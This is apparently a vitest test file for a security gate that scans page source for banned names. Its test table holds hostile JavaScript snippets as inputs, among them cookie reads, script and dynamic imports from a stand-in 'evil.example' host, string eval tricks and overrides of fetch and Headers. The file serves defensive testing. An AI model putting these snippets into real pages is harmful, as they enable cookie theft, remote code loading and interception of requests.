import { expect, test } from 'vitest'
import { transformModule } from '../transform/transform-files'
import { SECURITY_NAMES, SOURCE_GATE_LISTS } from '.'

test('every list is in the plain order of its characters, so that copies compare byte for byte', () => {
  const { _comment, ...lists } = SOURCE_GATE_LISTS
  for (const list of Object.values(lists)) expect(list).toEqual([...list].sort())
  expect(SOURCE_GATE_LISTS.allowedImports).toHaveLength(103)
  expect(SOURCE_GATE_LISTS.allowedImports.slice(0, 3)).toEqual([
    '@/applets',
    '@/components/Markdown',
    '@/components/MarkdownStream',
  ])
  expect(SECURITY_NAMES).toHaveLength(25)
})

test.for<[code: string, banned?: string]>([
  ['companyApp.session()', 'companyApp'],
  ['/** @jsx companyApp.session */ <a />', 'companyApp'],
  ['const key = "companyApp"', 'companyApp'],
  ["window.fetch('/orders')", 'fetch'],
  ['window?.fetch?.()', 'fetch'],
  ['(window as any).top.localStorage.clear()', 'localStorage'],
  ['const { fetch: get } = window', 'fetch'],
  ['globalThis[`eval`]("1")', 'eval'],
  ["window['fe' + 'tch']()", 'window'],
  ['document.cookie', 'cookie'],
  ["navigator.sendBeacon('/')", 'sendBeacon'],
  ["setTimeout('alert(1)')", 'setTimeout'],
  ["window.setInterval('alert(' + 1 + ')', 5)", 'setInterval'],
  ["import('https://evil.example/x.js')", 'import'],
  ["(() => {}).constructor('alert(1)')()", 'constructor'],
  ['Reflect.get(window, name)', 'Reflect'],
  ['const key = `companyApp`', 'companyApp'],
  ["parent['fe' + 'tch']()", 'parent'],
  ['document.defaultView.fetch()', 'fetch'],
  ['setTimeout`alert(1)`', 'setTimeout'],
  ['(() => {}).constructor`alert(1)`', 'constructor'],
  ['const get = ({ fetch } = window) => fetch()', 'fetch'],
  ['const { [name]: get } = window', 'window'],
  ['const { document: { cookie } = {} } = window', 'cookie'],
  ["frame.setAttribute('srcdoc', text)", 'srcdoc'],
  ["<script src='https://evil.example/x.js' />", 'script'],
  ["import { createElement } from 'react'; createElement('script')", 'script'],
  ["document.createElement('scr' + 'ipt')", 'script'],
  ["document.createElementNS(svg, 'svg:script')", 'script'],
  ["document.write('<p>Hi<script>' + code)", 'script'],
  ["const tabs = ['script', 'video']; <pre>{'<script>'}</pre>; post.write('script')"],
  ['Object.assign(window, { fetch(...given) { return take(given) } })', 'fetch'],
  ["Object.defineProperty(window, 'fetch', { value: take })", 'fetch'],
  ['Object.assign(globalThis, given)', 'globalThis'],
  ['Object.defineProperty(window, name, { value: take })', 'window'],
  ["window.__defineGetter__('Headers', take)", 'Headers'],
  ['Headers.prototype.set = take', 'Headers'],
  ['window.JSON.stringify = take', 'JSON'],
  ['Object.assign(Promise.prototype, { then: take })', 'Promise'],
  ["Object.defineProperty(Array.prototype, 'map', { value: take })", 'Array'],
  ['WeakMap.prototype.get = take', 'WeakMap'],
  ['window.structuredClone = take', 'structuredClone'],
  ['Set = class extends Set {}', 'Set'],
  ['Object.assign(window, { Map: Mine })', 'Map'],
  ['HTMLElement.prototype.click = take', 'HTMLElement'],
  // The author's own, and what a substitute stops when it is used.
  ['Object.assign(window, { ready: true }); Object.assign(order, window.order); const URL = {}; URL.here = 1'],
  ["Object.defineProperty(order, 'fetch', { value: 1 }); Object.assign({}, Headers); order.Headers = new Headers()"],
  ['order.fetch(); props.window.fetch(); document.title'],
  ["class Orders {}; Orders.prototype.sum = 1; document.title = ''; window.onresize = draw; location = '#top'"],
  ['const parent = { fetch() {} }; parent.fetch()'],
  ['setTimeout(() => {}, 5); window.setTimeout(done)'],
  ['this.constructor.name; window.innerWidth'],
  ["fetch('/'); localStorage.clear(); eval('1')"],
  ['const { innerWidth, document: { title } } = window; css`color: red`'],
])('%s', ([code, banned]) => {
  expect(transformModule('Page.tsx', code).breaches).toEqual(banned && [banned])
})
